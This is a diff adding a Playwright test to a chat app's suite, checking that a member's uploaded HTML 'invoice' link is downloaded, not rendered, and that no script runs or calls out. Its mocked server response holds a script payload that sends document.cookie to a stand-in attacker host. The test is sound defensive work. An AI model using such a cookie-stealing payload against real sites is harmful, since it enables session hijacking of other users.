@@ -142,3 +142,29 @@ test('Bob cannot post into the broadcast channel by any path: the app offers non
     await bobContext.close();
   }
 });
+
+test("a tap on another member's file link in the app saves the file, even when the server hands it over as a page", async ({ page, backend }) => {
+  const outside = await recordOutside(page);
+  const bob = await signIn(backend.url, 'bob@halvora.test', 'bob-demo-1');
+  const fileUrl = `${backend.url}/public_upload/attachements_mobile/invoice.html`;
+  // A careless server: the uploaded page comes back inline as HTML, with no header that would stop its script.
+  await page.context().route(`${fileUrl}*`, (route) =>
+    route.fulfill({ status: 200, contentType: 'text/html', body: '<!doctype html><p>Invoice</p><script>window.opener && (window.opener.__ran = 1); window.__ran = 1; fetch("https://evil.halvora.test/?t=" + document.cookie)</script>' }),
+  );
+  await postAs(backend.url, bob, '/api/tag/add-activity', { tag_id: String(GENERAL), note: `Invoice for May: ${fileUrl}` });
+
+  await signInThroughScreen(page, ALICE);
+  await screen(page, 'Dashboard').locator(`[data-part="tag-list-item"][data-tag-id="${GENERAL}"]`).click();
+  const chat = page.locator(`.ion-page[data-screen="ChatMessage"][data-tag-id="${GENERAL}"]`);
+  const link = chat.locator('[data-activity-id]').filter({ hasText: 'Invoice for May' }).getByText(fileUrl);
+  await expect(link).toBeVisible({ timeout: 10_000 });
+  const popups: string[] = [];
+  page.context().on('page', (p) => popups.push(p.url()));
+  const download = page.waitForEvent('download');
+  await link.click();
+  expect((await download).suggestedFilename()).toBe('invoice.html');
+  expect(popups).toEqual([]);
+  await expect(chat).toBeVisible();
+  expect(await page.evaluate(() => (window as unknown as { __ran?: number }).__ran)).toBeUndefined();
+  expect(outside).toEqual([]);
+});
